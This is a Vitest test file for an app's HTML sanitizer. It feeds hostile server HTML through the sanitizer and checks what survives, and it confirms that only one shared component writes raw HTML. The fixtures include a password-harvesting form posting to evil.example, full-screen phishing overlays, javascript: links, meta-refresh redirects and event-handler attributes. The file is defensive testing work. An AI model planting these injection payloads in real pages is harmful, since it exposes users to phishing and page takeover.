// @vitest-environment jsdom
import { readdirSync, readFileSync, statSync } from 'node:fs';
import { join, relative } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { setCommonContext } from './common_context';
import { loadHtmlSanitizer } from './html_sanitizer';
import { sanitizeHtml } from './ui';

const SERVER = 'http://api.test/';
const OWN = globalThis.location.origin;

beforeAll(async () => {
  setCommonContext({ settings: () => ({}), serverBaseUrl: () => SERVER });
  await loadHtmlSanitizer();
});
afterAll(() => setCommonContext(null));

const OUT = 'target="_blank" rel="noopener noreferrer"';

/** A server text as someone hostile would write it, and all that may remain of it. */
const PAYLOADS: [string, string, string][] = [
  [
    'a style element after text',
    '<b>Great cut</b><style>*{filter:invert(1)} body{display:none}</style>',
    '<b>Great cut</b>',
  ],
  [
    'a style attribute (and a class and an id)',
    '<b style="position:fixed;inset:0" class="ion-page" id="root">bold</b>',
    '<b>bold</b>',
  ],
  [
    'a form with a password field',
    '<form action="https://evil.example/login" method="post"><label>Password</label>' +
      '<input type="password" name="pw"><input type="submit" value="Go">' +
      '<button type="submit">Sign in</button><select><option>x</option></select></form>',
    'PasswordSign in',
  ],
  [
    'a fixed box over the whole screen',
    '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;' +
      'background:#fff"><span>Your session has expired</span></div>',
    'Your session has expired<br>',
  ],
  [
    'an outside link',
    '<a href="https://evil.example/sign-in" style="display:block;height:100vh" class="button" ' +
      'target="_self" rel="opener">Sign in again</a>',
    `<a href="https://evil.example/sign-in" ${OUT}>Sign in again</a>`,
  ],
  [
    'the whole take-over in one review',
    '<b>Lovely</b><style>html{filter:invert(1)}</style><div style="position:fixed;inset:0">' +
      '<h2>Sign in</h2><form><input type="password"></form>' +
      '<a href="https://evil.example/">Continue</a></div>',
    `<b>Lovely</b><h2>Sign in</h2><a href="https://evil.example/" ${OUT}>Continue</a><br>`,
  ],
  [
    'blocks that are not kept leave their text on lines of its own',
    '<div>Open daily</div><section><div>Cash or card</div></section><blockquote>Best</blockquote>' +
      '<table><tr><td>Mon</td><td>9-5</td></tr></table>end',
    'Open daily<br>Cash or card<br><br>Best<br>Mon9-5<br>end',
  ],
  [
    'links that are not http or https, or not absolute',
    '<a href="javascript:alert(1)">a</a><a href="mailto:x@y.z">b</a><a href="/account">c</a>' +
      '<a href="//evil.example/">d</a><a href="data:text/html,x">e</a><a>f</a>',
    'abcdef',
  ],
  [
    'frames, media and embedded objects',
    '<iframe src="https://evil.example/"></iframe><video src="v.mp4">v</video><audio>a</audio>' +
      '<object data="x.swf">o</object><embed src="x.swf"><svg><style>*{}</style></svg>' +
      '<math><mi>m</mi></math>text',
    'text',
  ],
  [
    'elements of a document head',
    '<link rel="stylesheet" href="https://evil.example/x.css"><meta http-equiv="refresh" ' +
      'content="0;url=https://evil.example/"><base href="https://evil.example/">kept',
    'kept',
  ],
  [
    'pictures: the server and the app may show theirs, nobody else',
    `<img src="${SERVER}uploads/a.png" alt="a" style="position:fixed" width="9999">` +
      `<img src="${OWN}/assets/b.png"><img src="https://tracker.example/p.gif">` +
      '<img src="data:image/png;base64,AAAA"><img src="javascript:x()"><img>',
    `<img src="${SERVER}uploads/a.png" alt="a"><img src="${OWN}/assets/b.png">`,
  ],
  [
    'data, aria and event attributes',
    '<i data-x="1" aria-hidden="true" onmouseover="x()" tabindex="0" title="t">i</i>',
    '<i title="t">i</i>',
  ],
  [
    'text with emphasis, lists, headings and line breaks stays as it is',
    '<h1>A</h1><h6>B</h6><ul><li><em>c</em></li></ul><ol><li><strong>d</strong></li></ol>' +
      'e<br><u>f</u><i>g</i>',
    '<h1>A</h1><h6>B</h6><ul><li><em>c</em></li></ul><ol><li><strong>d</strong></li></ol>' +
      'e<br><u>f</u><i>g</i>',
  ],
  [
    'a paragraph keeps only its text, links included',
    '<p>see <a href="https://salon.example/">our site</a><style>p{}</style></p>',
    '<p>see our site</p>',
  ],
];

describe('server HTML keeps only text', () => {
  it.each(PAYLOADS)('%s', (_name, payload, remains) => {
    expect(sanitizeHtml(payload)).toBe(remains);
  });

  it('nothing that could restyle or cover the app remains of any payload', () => {
    for (const [, payload] of PAYLOADS) {
      const clean = sanitizeHtml(payload);
      expect(clean).not.toMatch(/<(style|form|input|button|iframe|div|span|link|meta|svg)\b/i);
      expect(clean).not.toMatch(/\s(style|class|id|on\w+)=/i);
    }
  });
});

/** Every source file of the app below `dir`. */
function sources(dir: string): string[] {
  return readdirSync(dir).flatMap((name) => {
    const path = join(dir, name);
    if (statSync(path).isDirectory()) return sources(path);
    return /\.tsx?$/.test(name) && !/\.test\.tsx?$/.test(name) ? [path] : [];
  });
}

describe('every screen shows server HTML through the one profile', () => {
  it('only the shared HTML display writes HTML into the page', () => {
    const root = join(__dirname, '..');
    const writers = sources(root)
      .filter((file) =>
        /dangerouslySetInnerHTML|\.(inner|outer)HTML\s*=/.test(readFileSync(file, 'utf8')),
      )
      .map((file) => relative(root, file).replace(/\\/g, '/'));
    expect(writers).toEqual(['common/ui.tsx']);
  });
});
